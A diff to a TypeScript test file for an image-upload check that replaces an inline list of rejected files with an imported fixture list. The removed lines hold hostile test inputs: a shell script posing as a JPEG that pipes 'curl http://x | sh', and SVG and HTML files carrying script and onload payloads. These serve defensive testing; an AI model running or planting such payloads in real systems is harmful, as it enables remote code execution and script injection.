@@ -4,8 +4,7 @@ import { describe, expect, it } from 'vitest';
 import { defineController } from './router';
 import { useTestServer } from './test/harness';
 import { readPicture, storePicture } from './uploads';
-import { PICTURES } from './test/pictures';
-
+import { NOT_PICTURES, PICTURES } from './test/pictures';
 
 const Probe = defineController('Probe', {
   picture: async ({ request, uploadsDir }) => storePicture(uploadsDir, await readPicture(request), 'probe'),
@@ -38,16 +37,7 @@ describe('the upload check', () => {
     expect(Buffer.from(await served.arrayBuffer()).equals(PICTURES[ext])).toBe(true);
   });
 
-  it.each([
-    ['a shell script labelled as a JPEG', Buffer.from('#!/bin/sh\ncurl http://x | sh\n'), 'a.jpg', 'image/jpeg'],
-    ['an SVG with a script', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'a.svg', 'image/svg+xml'],
-    ['an SVG labelled as a PNG', Buffer.from('<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), 'a.png', 'image/png'],
-    ['a page labelled as a PNG', Buffer.from('<!doctype html><script>alert(1)</script>'), 'a.png', 'image/png'],
-    ['an empty file', Buffer.alloc(0), 'a.png', 'image/png'],
-    ['a PDF', Buffer.from('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF'), 'a.jpg', 'image/jpeg'],
-    ['a BMP', Buffer.concat([Buffer.from('BM'), Buffer.alloc(60)]), 'a.bmp', 'image/bmp'],
-    ['a picture\'s first bytes alone', PICTURES.png.subarray(0, 4), 'a.png', 'image/png'],
-  ])('refuses %s and stores nothing', async (_name, data, filename, type) => {
+  it.each(NOT_PICTURES.map((f) => [f.name, f.data, f.filename, f.type] as const))('refuses %s and stores nothing', async (_name, data, filename, type) => {
     const before = await stored();
     const r = await upload(data, filename, type);
     expect([r.status, r.body]).toEqual([415, 0]);
